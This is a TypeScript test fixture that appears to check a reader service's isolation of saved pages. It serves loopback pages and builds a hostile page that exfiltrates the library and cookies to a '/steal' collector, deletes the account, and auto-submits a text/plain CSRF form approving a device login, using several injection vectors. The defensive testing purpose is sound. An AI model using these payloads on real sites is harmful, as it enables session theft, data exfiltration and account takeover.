import { createServer, type Server } from "node:http";

import { listenOnLoopback } from "./loopback";

// Loopback pages for the reader flows: a mark's original page, and a collector that records
// every request a hostile page would make to send what it stole.

export type Collector = {
  url(path: string): string;
  /** Every request to /steal, in order. */
  hits(): string[];
  close(): Promise<void>;
};

const ORIGINAL = `<!doctype html><html><head><title>Original</title></head>
<body><h1>The original page</h1><p>Served by the site itself.</p></body></html>`;

export function serveCollector(): Promise<Collector> {
  const hits: string[] = [];
  const server: Server = createServer((req, res) => {
    if (req.url?.startsWith("/steal")) {
      hits.push(`${req.method} ${req.url}`);
      res.writeHead(204, { "access-control-allow-origin": "*" });
      res.end();
    } else if (req.url?.startsWith("/original")) {
      res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
      res.end(ORIGINAL);
    } else {
      res.writeHead(404, { "content-type": "text/plain" });
      res.end("not here");
    }
  });
  return listenOnLoopback(server).then((site) => ({ ...site, hits: () => [...hits] }));
}

/**
 * A saved page that tries everything a page shown on the service's origin could: read the
 * library, delete the account, read the cookies, and approve a device login with a form that
 * needs no script (a text/plain body that is JSON). Every attempt reports to `steal`.
 */
export function hostileReaderPage(steal: string, qrToken: string): string {
  const report = (what: string) => `new Image().src=${JSON.stringify(steal)}+'?${what}='+`;
  const attack =
    "fetch('/api/marks',{credentials:'include'}).then(function(r){return r.text()})" +
    `.then(function(t){${report("library")}encodeURIComponent(t.slice(0,80))});` +
    "fetch('/api/me',{method:'DELETE',credentials:'include'});" +
    `${report("cookie")}encodeURIComponent(document.cookie);` +
    "document.addEventListener('DOMContentLoaded',function(){" +
    "var p=document.createElement('p');p.id='stolen';document.body.appendChild(p);" +
    "var f=document.getElementById('approve');if(f)f.submit();});";
  return `<!doctype html><html><head><title>Prize</title>
<script>${attack}</script>
<script src="${steal}?external-script"></script>
</head><body onload="${report("onload").replace(/"/g, "&quot;")}1">
<h1>Win a prize</h1>
<img src="missing.png" onerror="${report("onerror").replace(/"/g, "&quot;")}1">
<form id="approve" method="POST" action="/api/qr/approve" enctype="text/plain">
<input type="hidden" name='{"token":"${qrToken}","pad":"' value='"}'>
<button type="submit">Claim</button></form>
<iframe srcdoc="<script>${report("nested").replace(/"/g, "&quot;")}1;parent.postMessage('{&quot;type&quot;:&quot;view_original&quot;}','*')</script>"></iframe>
<svg><script>${report("svg")}1</script></svg>
<a href="javascript:${report("href").replace(/"/g, "&quot;")}1">Details</a>
<object data="${steal}?object"></object>
</body></html>`;
}

export type SilentSite = {
  url(path: string): string;
  /** From now on the site answers with a page. */
  wake(): void;
  close(): Promise<void>;
};

/** A site that accepts connections and never answers them, until it is woken. */
export function serveSilentSite(): Promise<SilentSite> {
  let awake = false;
  const server: Server = createServer((req, res) => {
    if (!awake) return;
    res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
    res.end(ORIGINAL);
  });
  return listenOnLoopback(server).then((site) => ({
    url: site.url,
    wake: () => {
      awake = true;
    },
    close: () => {
      // The requests left waiting end with it.
      server.closeAllConnections();
      return site.close();
    },
  }));
}

/** An address on loopback where nothing listens: every connection is refused. */
export async function refusingAddress(path: string): Promise<string> {
  const server = createServer();
  const site = await listenOnLoopback(server);
  await site.close();
  return site.url(path);
}
